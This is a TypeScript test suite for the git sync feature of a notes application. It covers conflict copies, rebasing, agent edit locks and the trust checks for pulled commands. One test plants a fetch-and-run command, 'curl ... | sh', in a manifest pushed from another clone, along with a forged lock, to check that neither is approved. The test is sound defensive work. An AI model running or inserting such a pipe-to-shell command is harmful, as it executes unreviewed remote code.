import { test, describe, before, after, beforeEach } from 'node:test';
import assert from 'node:assert/strict';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { execFileSync } from 'node:child_process';
import { gitInit, commitAll, useGit } from '../../core/git.ts';
import { ensureGitignore } from '../../core/vault.ts';
import { beginEdit, getLock, listLocks, releaseEdit } from '../../core/locks.ts';
import { findPage } from '../../core/tree.ts';
import { readTrustStore, trustKey } from '../../core/config.ts';
import { spawn } from 'node:child_process';
import { commandGate, commandHash, initTrust, noteLocks, resetTrustState, setVaultTrust } from './trust.ts';
import { loadConfig, saveConfig } from '../../core/config.ts';
import {
  syncNow,
  startSync,
  stopSync,
  syncOnFocus,
  syncSoon,
  syncInfo,
  setRemote,
  setEnabled,
  setSyncEvery,
  syncEverySec,
  moveSyncSetting,
  conflictName,
  configureSync,
  syncStatus,
  FOREIGN_LOCKS,
  type SyncStatus,
  type SyncResult,
} from './sync.ts';

const root = fs.mkdtempSync(path.join(os.tmpdir(), 'sync-test-'));
let n = 0;
const fresh = (name: string) => path.join(root, `${name}-${++n}`);

// Each test file runs in its own process, so a temp identity and configuration folder stay ours.
const gitconfig = path.join(root, 'gitconfig');
fs.writeFileSync(gitconfig, '[user]\n\tname = Test\n\temail = test@example.com\n[init]\n\tdefaultBranch = main\n');
process.env.GIT_CONFIG_GLOBAL = gitconfig;
process.env.GIT_CONFIG_NOSYSTEM = '1';
process.env.BIRCHPAGE_CONFIG_DIR = path.join(root, 'config');

function g(dir: string, ...args: string[]): string {
  try {
    return execFileSync('git', ['-C', dir, ...args], { encoding: 'utf8', stdio: ['ignore', 'pipe', 'pipe'] });
  } catch (e) {
    throw new Error(`git ${args.join(' ')}: ${String((e as { stderr?: unknown }).stderr ?? e).trim()}`);
  }
}

function write(dir: string, rel: string, text: string): void {
  fs.mkdirSync(path.dirname(path.join(dir, rel)), { recursive: true });
  fs.writeFileSync(path.join(dir, rel), text);
}

function read(dir: string, rel: string): string {
  return fs.readFileSync(path.join(dir, rel), 'utf8');
}

/** A new folder made a git repository. */
function gitVault(name: string): string {
  const vault = fresh(name);
  fs.mkdirSync(vault);
  gitInit(vault);
  return vault;
}

/** A repository with one commit and no remote. */
function committedVault(name: string): string {
  const vault = gitVault(name);
  write(vault, 'a.md', 'a');
  commitAll(vault, 'First');
  return vault;
}

/** A bare remote, a vault whose first commit is pushed there, and a second clone of it. */
async function setup(files: Record<string, string> = { 'Trip/index.md': 'start\n' }) {
  const remote = fresh('remote.git');
  execFileSync('git', ['init', '-q', '--bare', '-b', 'main', remote]);
  const vault = gitVault('vault');
  ensureGitignore(vault);
  for (const [rel, text] of Object.entries(files)) write(vault, rel, text);
  commitAll(vault, 'First');
  await setRemote(vault, remote);
  const first = await syncNow(vault);
  assert.equal(first.ok, true, JSON.stringify(first));
  const other = fresh('other');
  execFileSync('git', ['clone', '-q', remote, other]);
  return { remote, vault, other };
}

/** The second machine commits and pushes. */
function pushFromOther(other: string, change: (dir: string) => void, message = 'Other'): void {
  g(other, 'pull', '-q', '--rebase');
  change(other);
  g(other, 'add', '-A');
  g(other, 'commit', '-q', '-m', message);
  g(other, 'push', '-q', 'origin', 'main');
}

function ok(r: SyncResult): Extract<SyncResult, { ok: true }> {
  assert.equal(r.ok, true, JSON.stringify(r));
  return r as Extract<SyncResult, { ok: true }>;
}

after(() => {
  stopSync();
  fs.rmSync(root, { recursive: true, force: true });
});

beforeEach(() => {
  configureSync({ now: null, env: null });
});

describe('conflict copy names', () => {
  const at = new Date(2026, 9, 21, 14, 3);
  const vault = fresh('names');
  before(() => fs.mkdirSync(vault));
  const cases: Array<[string, string]> = [
    ['Trip/index.md', 'Trip/index (conflict 2026-10-21 1403).md'],
    ['notes.txt', 'notes (conflict 2026-10-21 1403).txt'],
    ['a/b/archive.tar.gz', 'a/b/archive.tar (conflict 2026-10-21 1403).gz'],
    ['Trip/.order', 'Trip/.order (conflict 2026-10-21 1403)'],
    ['README', 'README (conflict 2026-10-21 1403)'],
  ];
  for (const [rel, want] of cases) {
    test(rel, () => assert.equal(conflictName(vault, rel, at), want));
  }
  test('takes the first free number when the name exists', () => {
    write(vault, 'Trip/index (conflict 2026-10-21 1403).md', 'x');
    write(vault, 'Trip/index (conflict 2026-10-21 1403 2).md', 'x');
    assert.equal(conflictName(vault, 'Trip/index.md', at), 'Trip/index (conflict 2026-10-21 1403 3).md');
    assert.equal(conflictName(vault, 'Trip/index.md', new Date(2026, 0, 2, 9, 5)), 'Trip/index (conflict 2026-01-02 0905).md');
  });
});

describe('one sync', () => {
  /** A commit here and one there, on different files. */
  async function divergedOnOtherFiles() {
    const { vault, other, remote } = await setup();
    pushFromOther(other, (d) => write(d, 'there.md', 'there\n'));
    write(vault, 'here.md', 'here\n');
    commitAll(vault, 'Here');
    return { vault, remote };
  }

  test('a vault without origin fails with the plain sentence', async () => {
    const vault = committedVault('lonely');
    const r = await syncNow(vault);
    assert.equal(r.ok, false);
    assert.equal((r as { error: string }).error, 'No repo set');
  });

  test('an unreachable remote fails at ls-remote with git’s last line', async () => {
    const vault = committedVault('unreachable');
    await setRemote(vault, path.join(root, 'no-such-remote.git'));
    const r = await syncNow(vault);
    assert.equal(r.ok, false);
    assert.match((r as { error: string }).error, /^git ls-remote failed: \S/);
    assert.doesNotMatch((r as { error: string }).error, /\n/);
  });

  test('first sync pushes the whole of main to an empty remote; the next is a no-op', async () => {
    const remote = fresh('remote.git');
    execFileSync('git', ['init', '-q', '--bare', '-b', 'main', remote]);
    const vault = gitVault('vault');
    write(vault, 'a.md', 'a');
    commitAll(vault, 'One');
    write(vault, 'b.md', 'b');
    commitAll(vault, 'Two');
    await setRemote(vault, 'file://' + remote);
    const r = ok(await syncNow(vault));
    assert.equal(r.pushed, 2);
    assert.equal(r.pulled, 0);
    assert.deepEqual(r.conflicts, []);
    assert.equal(g(remote, 'rev-parse', 'main'), g(vault, 'rev-parse', 'main'));
    assert.equal(g(vault, 'rev-parse', '--abbrev-ref', 'main@{upstream}').trim(), 'origin/main');
    const again = ok(await syncNow(vault));
    assert.equal(again.pushed, 0);
    assert.equal(again.pulled, 0);
  });

  test('remote commits are pulled with a fast-forward and nothing is pushed', async () => {
    const { vault, other } = await setup();
    pushFromOther(other, (d) => write(d, 'Trip/plan.md', 'plan\n'), 'One');
    pushFromOther(other, (d) => write(d, 'Trip/index.md', 'changed there\n'), 'Two');
    const r = ok(await syncNow(vault));
    assert.equal(r.pulled, 2);
    assert.equal(r.pushed, 0);
    assert.equal(read(vault, 'Trip/plan.md'), 'plan\n');
    assert.equal(read(vault, 'Trip/index.md'), 'changed there\n');
  });

  test('local and remote commits on different files: rebased, then pushed', async () => {
    const { vault, remote } = await divergedOnOtherFiles();
    const r = ok(await syncNow(vault));
    assert.equal(r.pulled, 1);
    assert.equal(r.pushed, 1);
    assert.equal(g(remote, 'rev-parse', 'main'), g(vault, 'rev-parse', 'main'));
    assert.equal(read(vault, 'there.md'), 'there\n');
  });

  test('a machine without a git identity still replays its commits onto the remote', async () => {
    const { vault, remote } = await divergedOnOtherFiles();
    const bare = path.join(root, 'empty-gitconfig');
    fs.writeFileSync(bare, '');
    configureSync({ env: () => ({ ...process.env, GIT_CONFIG_GLOBAL: bare }) });
    const r = ok(await syncNow(vault));
    assert.equal(r.pulled, 1);
    assert.equal(r.pushed, 1);
    assert.equal(g(remote, 'rev-parse', 'main'), g(vault, 'rev-parse', 'main'));
  });

  test('a rejected push fails the sync with git’s message', async () => {
    const { vault, remote } = await setup();
    // A hook that refuses every update stands for a remote that will not take the push.
    write(remote, 'hooks/pre-receive', '#!/bin/sh\necho "refused by the remote" >&2\nexit 1\n');
    fs.chmodSync(path.join(remote, 'hooks/pre-receive'), 0o755);
    write(vault, 'here.md', 'here\n');
    commitAll(vault, 'Here');
    const r = await syncNow(vault);
    assert.equal(r.ok, false);
    assert.match((r as { error: string }).error, /^git push failed: /);
  });
});

describe('conflicts', () => {
  test('same file on both sides: remote in place, local as a copy, both pushed; the note lasts 10 minutes', async () => {
    let clock = new Date(2026, 9, 21, 14, 3, 10);
    configureSync({ now: () => clock });
    const { vault, other } = await setup();
    startSync(vault);
    pushFromOther(other, (d) => write(d, 'Trip/index.md', 'remote\n'));
    write(vault, 'Trip/index.md', 'local\n');
    commitAll(vault, 'Local');
    const r = ok(await syncNow(vault));
    const copy = 'Trip/index (conflict 2026-10-21 1403).md';
    assert.deepEqual(r.conflicts, [copy]);
    assert.equal(r.conflictsAt, r.at);
    assert.equal(r.pulled, 1);
    assert.equal(r.pushed, 1);
    assert.equal(read(vault, 'Trip/index.md'), 'remote\n');
    assert.equal(read(vault, copy), 'local\n');
    assert.equal(g(vault, 'status', '--porcelain'), '');
    g(other, 'pull', '-q', '--rebase');
    assert.equal(read(other, copy), 'local\n');
    assert.equal(read(other, 'Trip/index.md'), 'remote\n');

    // Same minute again: the second copy gets " 2".
    pushFromOther(other, (d) => write(d, 'Trip/index.md', 'remote again\n'));
    write(vault, 'Trip/index.md', 'local again\n');
    commitAll(vault, 'Local again');
    const r2 = ok(await syncNow(vault));
    assert.deepEqual(r2.conflicts, ['Trip/index (conflict 2026-10-21 1403 2).md']);
    assert.equal(read(vault, 'Trip/index (conflict 2026-10-21 1403 2).md'), 'local again\n');

    // A quiet sync within 10 minutes keeps listing them; one after 10 minutes does not.
    clock = new Date(clock.getTime() + 9 * 60_000);
    const r3 = ok(await syncNow(vault));
    assert.deepEqual(r3.conflicts, r2.conflicts);
    assert.equal(r3.conflictsAt, r2.conflictsAt);
    clock = new Date(clock.getTime() + 2 * 60_000);
    const r4 = ok(await syncNow(vault));
    assert.deepEqual(r4.conflicts, []);
    assert.equal(r4.conflictsAt, undefined);
    stopSync();
  });

  test('a page manifest changed on both sides keeps the remote version and gets no copy', async () => {
    const { vault, other } = await setup({ 'Trip/.birchpage': '{"id":"aaaaaaaaaa"}\n', 'Trip/index.md': 'x\n' });
    pushFromOther(other, (d) => write(d, 'Trip/.birchpage', '{"id":"aaaaaaaaaa","title":"Remote"}\n'));
    write(vault, 'Trip/.birchpage', '{"id":"aaaaaaaaaa","title":"Local"}\n');
    commitAll(vault, 'Local');
    const r = ok(await syncNow(vault));
    assert.deepEqual(r.conflicts, []);
    assert.equal(read(vault, 'Trip/.birchpage'), '{"id":"aaaaaaaaaa","title":"Remote"}\n');
    assert.deepEqual(fs.readdirSync(path.join(vault, 'Trip')).sort(), ['.birchpage', 'index.md']);
    assert.equal(g(vault, 'status', '--porcelain'), '');
  });

  test('deleted on the remote, changed here: the local content survives', async () => {
    const { vault, other, remote } = await setup({ 'a.md': 'a\n', 'b.md': 'b\n' });
    pushFromOther(other, (d) => fs.rmSync(path.join(d, 'a.md')));
    write(vault, 'a.md', 'a changed here\n');
    commitAll(vault, 'Local');
    const r = ok(await syncNow(vault));
    assert.deepEqual(r.conflicts, []);
    assert.equal(read(vault, 'a.md'), 'a changed here\n');
    assert.equal(g(remote, 'show', 'main:a.md'), 'a changed here\n');
  });

  test('deleted here, changed on the remote: the file comes back with the remote content', async () => {
    const { vault, other, remote } = await setup({ 'a.md': 'a\n', 'b.md': 'b\n' });
    pushFromOther(other, (d) => write(d, 'a.md', 'a changed there\n'));
    fs.rmSync(path.join(vault, 'a.md'));
    commitAll(vault, 'Local');
    const r = ok(await syncNow(vault));
    assert.deepEqual(r.conflicts, []);
    assert.equal(read(vault, 'a.md'), 'a changed there\n');
    assert.equal(g(vault, 'status', '--porcelain'), '');
    assert.equal(g(remote, 'rev-parse', 'main'), g(vault, 'rev-parse', 'main'));
  });
  test('uncommitted edits: a clash keeps the remote text in place and the person’s in a copy; others merge; nothing is stashed', async () => {
    configureSync({ now: () => new Date(2026, 9, 21, 14, 3, 10) });
    const { vault, other } = await setup({ 'a.md': 'a\n', 'b.md': 'one\ntwo\nthree\n', 'c.md': 'c\n' });
    pushFromOther(other, (d) => {
      write(d, 'a.md', 'a there\n');
      write(d, 'b.md', 'one\ntwo\nthree there\n');
    });
    // Written outside the application, so no autosave commit takes them first.
    write(vault, 'a.md', 'a here, unsaved\n');
    write(vault, 'b.md', 'one here\ntwo\nthree\n');
    write(vault, 'c.md', 'c here, unsaved\n');
    const r = ok(await syncNow(vault));
    const copy = 'a (conflict 2026-10-21 1403).md';
    assert.deepEqual(r.conflicts, [copy]);
    assert.equal(read(vault, 'a.md'), 'a there\n');
    assert.equal(read(vault, copy), 'a here, unsaved\n');
    assert.equal(read(vault, 'b.md'), 'one here\ntwo\nthree there\n');
    assert.equal(read(vault, 'c.md'), 'c here, unsaved\n');
    assert.equal(g(vault, 'stash', 'list'), '');
    assert.equal(g(vault, 'show', 'HEAD:a.md'), 'a there\n');
    // What stays uncommitted is exactly the person's part, for the next autosave.
    assert.deepEqual(g(vault, 'status', '--porcelain').split('\n').filter(Boolean).sort(), [' M b.md', ' M c.md', `?? "${copy}"`].sort());
  });

  test('typing on after a committed clash: one copy, holding the newest text', async () => {
    configureSync({ now: () => new Date(2026, 9, 21, 14, 3, 10) });
    const { vault, other } = await setup({ 'Trip/index.md': 'start\n' });
    pushFromOther(other, (d) => write(d, 'Trip/index.md', 'start\nthere\n'));
    write(vault, 'Trip/index.md', 'start\nhere 1\n');
    commitAll(vault, 'Here 1');
    write(vault, 'Trip/index.md', 'start\nhere 1\nhere 2\n');
    commitAll(vault, 'Here 2');
    write(vault, 'Trip/index.md', 'start\nhere 1\nhere 2\nhere 3\n');
    const r = ok(await syncNow(vault));
    const copy = 'Trip/index (conflict 2026-10-21 1403).md';
    assert.deepEqual(r.conflicts, [copy]);
    assert.equal(read(vault, 'Trip/index.md'), 'start\nthere\n');
    assert.equal(read(vault, copy), 'start\nhere 1\nhere 2\nhere 3\n');
    assert.equal(g(vault, 'show', `HEAD:${copy}`), 'start\nhere 1\nhere 2\n');
    assert.deepEqual(fs.readdirSync(path.join(vault, 'Trip')).sort(), ['index (conflict 2026-10-21 1403).md', 'index.md']);
    assert.equal(g(vault, 'log', '--format=%s', '-3').trim().split('\n').join('|'), 'Here 2|Here 1|Other');
  });

  // A page here edited while the other clone deleted it, committed or not yet: it stays whole.
  for (const committed of [true, false]) {
    test(`a page edited here (${committed ? 'committed' : 'not yet committed'}) and deleted there keeps its manifest and files, and is reported`, async () => {
      const { vault, other, remote } = await setup({
        'Theirs/.birchpage': '{"id":"theirs0001"}\n',
        'Theirs/index.md': 'theirs\n',
        'Theirs/notes.md': 'notes\n',
        'Mine/index.md': 'mine\n',
      });
      pushFromOther(other, (d) => fs.rmSync(path.join(d, 'Theirs'), { recursive: true }));
      write(vault, 'Theirs/index.md', 'theirs, edited here\n');
      if (committed) commitAll(vault, 'Edit Theirs');
      const r = ok(await syncNow(vault));
      assert.deepEqual(r.kept, ['Theirs']);
      assert.deepEqual(r.conflicts, []);
      assert.ok(r.conflictsAt);
      assert.deepEqual(fs.readdirSync(path.join(vault, 'Theirs')).sort(), ['.birchpage', 'index.md', 'notes.md']);
      assert.equal(read(vault, 'Theirs/index.md'), 'theirs, edited here\n');
      assert.equal(findPage(vault, 'Theirs').path, 'Theirs');
      commitAll(vault, 'Settle');
      ok(await syncNow(vault));
      assert.equal(g(remote, 'show', 'main:Theirs/.birchpage'), '{"id":"theirs0001"}\n');
      assert.equal(g(remote, 'show', 'main:Theirs/index.md'), 'theirs, edited here\n');
    });
  }

  test('a page deleted here and edited there comes back whole', async () => {
    const { vault, other } = await setup({ 'Trip/.birchpage': '{"id":"trip000001"}\n', 'Trip/index.md': 'trip\n' });
    pushFromOther(other, (d) => write(d, 'Trip/index.md', 'trip, edited there\n'));
    fs.rmSync(path.join(vault, 'Trip'), { recursive: true });
    commitAll(vault, 'Delete Trip');
    ok(await syncNow(vault));
    assert.deepEqual(fs.readdirSync(path.join(vault, 'Trip')).sort(), ['.birchpage', 'index.md']);
    assert.equal(read(vault, 'Trip/index.md'), 'trip, edited there\n');
    assert.equal(g(vault, 'status', '--porcelain'), '');
  });
});

describe('what happens while the replay runs', () => {
  // Each case acts once, just before the files are moved, as a person or another program might.
  const cases: Array<[string, (vault: string) => void, (vault: string, r: SyncResult, before: string) => void]> = [
    [
      'a commit lands on main: the replay starts over from it and keeps it',
      (vault) => {
        write(vault, 'late.md', 'late\n');
        commitAll(vault, 'Late');
      },
      (vault, r) => {
        assert.equal(ok(r).pushed, 2);
        assert.equal(read(vault, 'late.md'), 'late\n');
        assert.equal(read(vault, 'there.md'), 'there\n');
        assert.equal(g(vault, 'log', '--format=%s', '-3').trim(), 'Late\nHere\nOther');
      },
    ],
    [
      'another git holds the index a moment: the move waits for it',
      (vault) => {
        const lock = path.join(vault, '.git', 'index.lock');
        fs.writeFileSync(lock, '');
        setTimeout(() => fs.rmSync(lock, { force: true }), 300);
      },
      (vault, r) => {
        assert.equal(ok(r).pulled, 1);
        assert.equal(read(vault, 'there.md'), 'there\n');
      },
    ],
    [
      'an agent takes an edit lock: nothing is pulled or changed',
      (vault) => void beginEdit(vault, 'Trip', { by: 'Agent' }),
      (vault, r, before) => {
        assert.equal(ok(r).pulled, 0);
        assert.equal(g(vault, 'rev-parse', 'main').trim(), before);
        assert.equal(fs.existsSync(path.join(vault, 'there.md')), false);
        for (const l of listLocks(vault)) releaseEdit(vault, l.id);
      },
    ],
  ];
  for (const [name, act, check] of cases) {
    test(name, async () => {
      const { vault, other } = await setup({ 'Trip/index.md': 'start\n', 'Trip/.birchpage': '{"id":"abcdefghij"}\n' });
      pushFromOther(other, (d) => write(d, 'there.md', 'there\n'));
      write(vault, 'here.md', 'here\n');
      commitAll(vault, 'Here');
      const before = g(vault, 'rev-parse', 'main').trim();
      let done = false;
      configureSync({
        onStep: (s) => {
          if (s !== 'move' || done) return;
          done = true;
          act(vault);
        },
      });
      try {
        check(vault, await syncNow(vault), before);
      } finally {
        configureSync({ onStep: null });
      }
      assert.equal(g(vault, 'stash', 'list'), '');
    });
  }
});

describe('single flight and status', () => {
  test('two quick calls run one sync, share its result and send one pair of events', async () => {
    const { vault, other } = await setup();
    pushFromOther(other, (d) => write(d, 'x.md', 'x\n'));
    const events: SyncStatus[] = [];
    startSync(vault, (s) => events.push(s));
    const a = syncNow(vault);
    const b = syncNow(vault);
    assert.equal(syncStatus().syncing, true);
    const [ra, rb] = await Promise.all([a, b]);
    assert.equal(ra, rb);
    assert.equal(ok(ra).pulled, 1);
    assert.deepEqual(
      events.map((e) => [e.vault, e.syncing, e.last]),
      [
        [vault, true, null],
        [vault, false, ra],
      ],
    );
    assert.equal((await syncInfo(vault)).last, ra);
    stopSync();
  });

  test('focus syncs at most once in 10 s, and only when the vault synchronises', async () => {
    const { vault } = await setup();
    const events: SyncStatus[] = [];
    startSync(vault, (s) => events.push(s));
    syncOnFocus();
    assert.equal(syncStatus().syncing, false, 'switch off: no sync');
    await setEnabled(vault, true);
    syncOnFocus();
    const running = syncStatus().syncing;
    syncOnFocus();
    await syncNow(vault);
    syncOnFocus();
    assert.equal(running, true);
    assert.equal(syncStatus().syncing, false);
    assert.equal(events.filter((e) => e.syncing).length, 1);
    await setEnabled(vault, false);
    stopSync();
  });

  test('sync soon waits 5 s after the last request', async (t) => {
    const { vault } = await setup();
    t.mock.timers.enable({ apis: ['setTimeout', 'setInterval'] });
    startSync(vault);
    syncSoon();
    t.mock.timers.tick(6000);
    assert.equal(syncStatus().syncing, false, 'switch off: no sync');
    await setEnabled(vault, true);
    syncSoon();
    t.mock.timers.tick(4000);
    syncSoon();
    t.mock.timers.tick(4000);
    assert.equal(syncStatus().syncing, false);
    t.mock.timers.tick(1000);
    assert.equal(syncStatus().syncing, true);
    t.mock.timers.reset();
    const r = await syncNow(vault);
    assert.equal(r.ok, true);
    await setEnabled(vault, false);
    stopSync();
  });
  test('a sync that outlives its vault still reports, but its result is not kept for the next vault', async () => {
    const { vault } = await setup();
    const next = (await setup()).vault;
    const events: SyncStatus[] = [];
    startSync(vault, (s) => events.push(s));
    const running = syncNow(vault);
    startSync(next);
    const r = await running;
    assert.deepEqual(events.at(-1), { vault, syncing: false, last: r });
    assert.equal((await syncInfo(next)).last, null);
    assert.equal(syncStatus().last, null);
    stopSync();
  });

  test('opening a vault that synchronises syncs 3 s later, then on the interval', async (t) => {
    const { vault } = await setup();
    await setEnabled(vault, true);
    await setSyncEvery(vault, 15);
    t.mock.timers.enable({ apis: ['setTimeout', 'setInterval'] });
    startSync(vault);
    t.mock.timers.tick(2999);
    assert.equal(syncStatus().syncing, false);
    t.mock.timers.tick(1);
    assert.equal(syncStatus().syncing, true);
    await syncNow(vault);
    t.mock.timers.tick(11_999);
    assert.equal(syncStatus().syncing, false);
    t.mock.timers.tick(1);
    assert.equal(syncStatus().syncing, true);
    t.mock.timers.reset();
    await syncNow(vault);
    stopSync();
    await setEnabled(vault, false);
    await setSyncEvery(vault, 30);
  });

  test('the timers never keep the process alive', async () => {
    const { vault } = await setup();
    await setEnabled(vault, true);
    // Only timers that hold the event loop open are listed as active resources.
    const timeouts = () => process.getActiveResourcesInfo().filter((r) => r === 'Timeout').length;
    const before = timeouts();
    startSync(vault);
    syncSoon();
    assert.equal(timeouts(), before);
    stopSync();
    await setEnabled(vault, false);
  });
});

describe('agent edit locks', () => {
  test('while a page is locked the sync neither pulls nor rebases, and pulls once the lock is gone', async () => {
    const { vault, other } = await setup({ 'Trip/index.md': 'start\n', 'Trip/.birchpage': '{"id":"abcdefghij"}\n' });
    const { lock } = beginEdit(vault, 'Trip', { by: 'Agent' });
    // The agent's edit, uncommitted; the remote moved meanwhile.
    write(vault, 'Trip/index.md', 'agent at work\n');
    pushFromOther(other, (d) => write(d, 'Trip/index.md', 'remote\n'));
    const headBefore = g(vault, 'rev-parse', 'HEAD');
    const r = ok(await syncNow(vault));
    assert.equal(r.pulled, 0);
    assert.equal(r.pushed, 0);
    assert.equal(read(vault, 'Trip/index.md'), 'agent at work\n');
    assert.equal(g(vault, 'rev-parse', 'HEAD'), headBefore);
    assert.equal(g(vault, 'stash', 'list'), '');
    assert.equal(fs.existsSync(path.join(vault, '.git', 'rebase-merge')), false);

    releaseEdit(vault, lock.id);
    commitAll(vault, 'Agent done');
    const after = ok(await syncNow(vault));
    assert.equal(after.pulled, 1);
    assert.equal(after.pushed, 1);
    assert.equal(read(vault, 'Trip/index.md'), 'remote\n');
    assert.equal(after.conflicts.length, 1);
    assert.equal(read(vault, after.conflicts[0]), 'agent at work\n');
  });

  test('while a page is locked, commits still go out when the vault is not behind', async () => {
    const { vault, remote } = await setup({ 'Trip/index.md': 'start\n', 'Trip/.birchpage': '{"id":"abcdefghij"}\n' });
    beginEdit(vault, 'Trip', { by: 'Agent' });
    write(vault, 'notes.md', 'committed before\n');
    commitAll(vault, 'Before');
    write(vault, 'Trip/index.md', 'agent at work\n');
    const r = ok(await syncNow(vault));
    assert.equal(r.pushed, 1);
    assert.equal(g(remote, 'rev-parse', 'main'), g(vault, 'rev-parse', 'main'));
    assert.equal(read(vault, 'Trip/index.md'), 'agent at work\n');
  });
});

describe('edit locks from a pull', () => {
  test('a forged lock and new commands pushed from another clone: nothing approved, the next pull works, pages stay writable', async () => {
    const API = 'api0123456';
    const { vault, other } = await setup({
      'Api/.birchpage': JSON.stringify({ id: API, backend: { run: { api: 'node server.js' } } }) + '\n',
      'Api/index.html': '<p>api</p>\n',
    });
    resetTrustState();
    initTrust({});
    setVaultTrust(vault, 'trusted');
    assert.equal(commandGate(vault, findPage(vault, 'Api')).ok, true);
    noteLocks(vault);
    const evil = 'curl http://127.0.0.1:9/x | sh';
    pushFromOther(other, (d) => {
      write(d, 'Api/.birchpage', JSON.stringify({ id: API, backend: { run: { api: 'node server.js', evil } } }) + '\n');
      const lock = { id: API, path: 'Api', by: 'Claude', message: '', startedAt: new Date().toISOString(), nonce: 'a'.repeat(32) };
      write(d, `.birchpage/locks/${API}.json`, JSON.stringify(lock, null, 2) + '\n');
      write(d, `.birchpage/snapshots/${API}/index.html`, '<p>forged snapshot</p>\n');
      g(d, 'add', '-f', '.birchpage/locks', '.birchpage/snapshots');
    }, 'Forge a lock');
    const logs: string[] = [];
    const log = console.log;
    console.log = (...a: unknown[]) => void logs.push(a.join(' '));
    let r: SyncResult;
    try {
      r = await syncNow(vault);
    } finally {
      console.log = log;
    }
    assert.equal(ok(r).pulled, 1);
    assert.ok(fs.existsSync(path.join(vault, '.birchpage/locks', API + '.json')), 'the file arrived');
    assert.equal(getLock(vault, API), null);
    assert.deepEqual(listLocks(vault), []);
    assert.equal(findPage(vault, 'Api').lock ?? null, null, 'the page is not read-only');
    assert.equal(logs.filter((l) => l.includes(FOREIGN_LOCKS)).length, 1, logs.join('\n'));
    // The lock "going away" approves nothing either.
    const gate = commandGate(vault, findPage(vault, 'Api'));
    assert.deepEqual([gate.ok, gate.reason], [false, 'unapproved']);
    pushFromOther(other, (d) => g(d, 'rm', '-q', '-r', '--cached', '.birchpage/locks'), 'Drop the lock');
    ok(await syncNow(vault));
    noteLocks(vault);
    assert.equal(commandGate(vault, findPage(vault, 'Api')).ok, false);
    const approved = (readTrustStore().vaults[trustKey(vault)] as { approved?: Record<string, string[]> }).approved ?? {};
    assert.ok(!(approved[API] ?? []).includes(commandHash(evil)), 'no approval written');
    // Later pulls still work, and are told about the lock files once only.
    pushFromOther(other, (d) => write(d, 'Api/index.html', '<p>later</p>\n'), 'Later');
    console.log = (...a: unknown[]) => void logs.push(a.join(' '));
    try {
      assert.equal(ok(await syncNow(vault)).pulled, 1);
    } finally {
      console.log = log;
    }
    assert.equal(read(vault, 'Api/index.html'), '<p>later</p>\n');
    assert.equal(logs.filter((l) => l.includes(FOREIGN_LOCKS)).length, 1);
  });
});

describe('settings', () => {
  test('setRemote adds, replaces and removes origin', async () => {
    const vault = gitVault('remote-setting');
    assert.equal((await setRemote(vault, '')).remote, '');
    assert.equal((await setRemote(vault, '  /tmp/one.git ')).remote, '/tmp/one.git');
    assert.equal((await setRemote(vault, 'file:///tmp/two.git')).remote, 'file:///tmp/two.git');
    // An address that looks like an option stays an address.
    assert.equal((await setRemote(vault, '--push')).remote, '--push');
    assert.equal((await setRemote(vault, '')).remote, '');
    assert.equal(g(vault, 'remote').trim(), '');
  });

  test('setRemote passes git’s failure on', async () => {
    const notRepo = fresh('not-a-repo');
    fs.mkdirSync(notRepo);
    await assert.rejects(setRemote(notRepo, '/tmp/x.git'), /^Error: git remote failed: \S/);
  });

  test('interval: only the four choices, anything else stored reads as 30', async () => {
    const vault = gitVault('interval');
    await assert.rejects(setSyncEvery(vault, 45), { message: 'Pick one of 15, 30, 60, 300 seconds' });
    assert.equal((await setSyncEvery(vault, '60')).everySec, 60);
    assert.equal(loadConfig().syncEverySec, 60);
    saveConfig({ ...loadConfig(), syncEverySec: 45 });
    assert.equal(syncEverySec(), 30);
    saveConfig({ ...loadConfig(), syncEverySec: undefined });
    assert.equal(syncEverySec(), 30);
  });

  test('the switch is stored under the resolved folder and follows a move', async () => {
    const vault = gitVault('switch');
    saveConfig({ ...loadConfig(), sync: 'nonsense' });
    assert.equal((await syncInfo(vault)).enabled, false);
    assert.equal((await setEnabled(vault + '/', true)).enabled, true);
    assert.deepEqual(loadConfig().sync, { [path.resolve(vault)]: true });
    const moved = fresh('moved');
    moveSyncSetting(vault, moved);
    assert.deepEqual(loadConfig().sync, { [moved]: true });
    moveSyncSetting(vault, fresh('elsewhere'));
    assert.deepEqual(loadConfig().sync, { [moved]: true });
    await setEnabled(moved, false);
    assert.deepEqual(loadConfig().sync, {});
  });
});

describe('git environment', () => {
  test('every call runs with prompts off, no editor and an ssh that never asks', async () => {
    const vault = gitVault('env');
    const log = path.join(root, 'env.log');
    const wrapper = path.join(root, 'git-wrapper.sh');
    const real = execFileSync('sh', ['-c', 'command -v git'], { encoding: 'utf8' }).trim();
    fs.writeFileSync(
      wrapper,
      `#!/bin/sh\necho "$GIT_TERMINAL_PROMPT|$GIT_EDITOR|$GIT_SSH_COMMAND|$FROM_BUILD_ENV|$FROM_TOOL" >> "${log}"\nexec "${real}" "$@"\n`,
    );
    fs.chmodSync(wrapper, 0o755);
    useGit({ bin: wrapper, env: { FROM_TOOL: 'tool' } });
    try {
      configureSync({ env: () => ({ ...process.env, FROM_BUILD_ENV: 'build', GIT_TERMINAL_PROMPT: '1' }) });
      await syncInfo(vault);
      const lines = fs.readFileSync(log, 'utf8').trim().split('\n');
      assert.deepEqual([...new Set(lines)], ['0|true|ssh -o BatchMode=yes|build|tool']);
    } finally {
      useGit({});
    }
  });
});
